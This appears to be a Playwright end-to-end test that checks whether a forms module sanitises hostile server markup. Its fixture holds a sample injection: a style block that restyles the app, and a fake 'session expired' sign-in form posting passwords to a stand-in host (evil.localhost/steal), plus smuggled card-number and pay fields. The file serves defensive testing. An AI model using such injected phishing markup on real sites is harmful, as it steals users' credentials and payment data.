import type { Page } from '@playwright/test'
import { expect, test } from './fixtures.ts'
import { E2E_APP_URL } from './env.ts'
import { BADGE_CHILD_ERRORS, modulePage, modulePath, openDashboard, openFromDashboard, openRow } from './helpers.ts'

test.use({ allowedConsoleErrors: [BADGE_CHILD_ERRORS] })

const TERMS = `${E2E_APP_URL}/icons/empty-list.svg`

// The permission slip as a hostile form editor could write it: a text block
// that restyles the app and draws a sign-in form posting elsewhere, a switch
// label and a choice that carry controls and links.
const HOSTILE_SLIP = {
  uuid: 'forms-permission-slip',
  component: 'Form',
  data: {
    title: 'Museum excursion',
    url: modulePath('forms/permission-slip/submit'),
    schema_version: 1,
    schema: {
      intro: {
        type: 'Display',
        display: {
          widget: {
            id: 'rich-text',
            content:
              '<style>/*HOSTILE*/ [data-testid="app-header"] { background: rgb(255, 0, 0) !important }</style>' +
              '<form action="http://evil.localhost:9/steal" method="post"><h1>Your session has expired. Sign in again</h1>' +
              '<input name="password" type="password" aria-label="Password"><button type="submit">Sign in again</button></form>' +
              `<p>Read the <a href="${TERMS}">excursion terms</a> first.</p>`,
          },
        },
      },
      rules: {
        title: 'Rules',
        type: 'Boolean',
        display: { widget: { id: 'switch', label: `I accept the <a href="${TERMS}">rules</a><input aria-label="Card number">` } },
      },
      consent: {
        title: 'May your child attend?',
        type: 'Text',
        options: [{ value: 'yes', title: '<b>Yes</b>, they may attend<button>Pay now</button>' }],
        display: { widget: { id: 'radio', allowHtml: true } },
      },
    },
  },
  meta: { title: 'Permission slip' },
  items: [],
}

async function openHostileSlip(page: Page, demo: { fault(fault: object): Promise<void> }) {
  await demo.fault({ path: modulePath('forms/permission-slip'), method: 'GET', status: 200, body: HOSTILE_SLIP })
  await openDashboard(page)
  await openFromDashboard(page, 'Forms', 'Forms')
  await openRow(page, /Museum excursion permission/, 'Permission slip')
  const form = modulePage(page).getByTestId('form-module')
  await expect(form.getByText('excursion terms')).toBeVisible()
  return form
}

test.describe('server markup in forms', () => {
  test('form text can neither draw a sign-in form nor restyle the app', async ({ page, demo }) => {
    const form = await openHostileSlip(page, demo)

    await expect(form.getByText('Your session has expired')).toHaveCount(0)
    await expect(form.getByRole('button', { name: /Sign in again|Pay now/ })).toHaveCount(0)
    await expect(form.getByLabel(/^(Password|Card number)$/)).toHaveCount(0)
    await expect(form.locator('form[action], input[name="password"]')).toHaveCount(0)
    // The choice keeps its emphasis, the switch its label.
    await expect(form.locator('b', { hasText: 'Yes' })).toBeVisible()
    await expect(form.getByText('I accept the')).toBeVisible()

    const styled = await page.evaluate(() => ({
      sheets: [...document.querySelectorAll('style')].filter((s) => s.textContent?.includes('HOSTILE')).length,
      header: getComputedStyle(document.querySelector('[data-testid="module-screen"]:not(.ion-page-hidden) [data-testid="app-header"]')!).backgroundColor,
    }))
    expect(styled.sheets).toBe(0)
    expect(styled.header).not.toBe('rgb(255, 0, 0)')
  })
})

test.describe('links in server markup', () => {
  test('a link in form text opens the in-app browser; the app stays where it was and the switch keeps its state', async ({ page, demo }) => {
    const form = await openHostileSlip(page, demo)
    const before = page.url()

    for (const name of ['excursion terms', 'rules']) {
      const popup = page.waitForEvent('popup')
      await form.getByRole('link', { name }).click()
      const opened = await popup
      expect(opened.url()).toBe(TERMS)
      await opened.close()
      expect(page.url()).toBe(before)
    }
    await expect(form.getByRole('switch')).not.toBeChecked()
  })
})
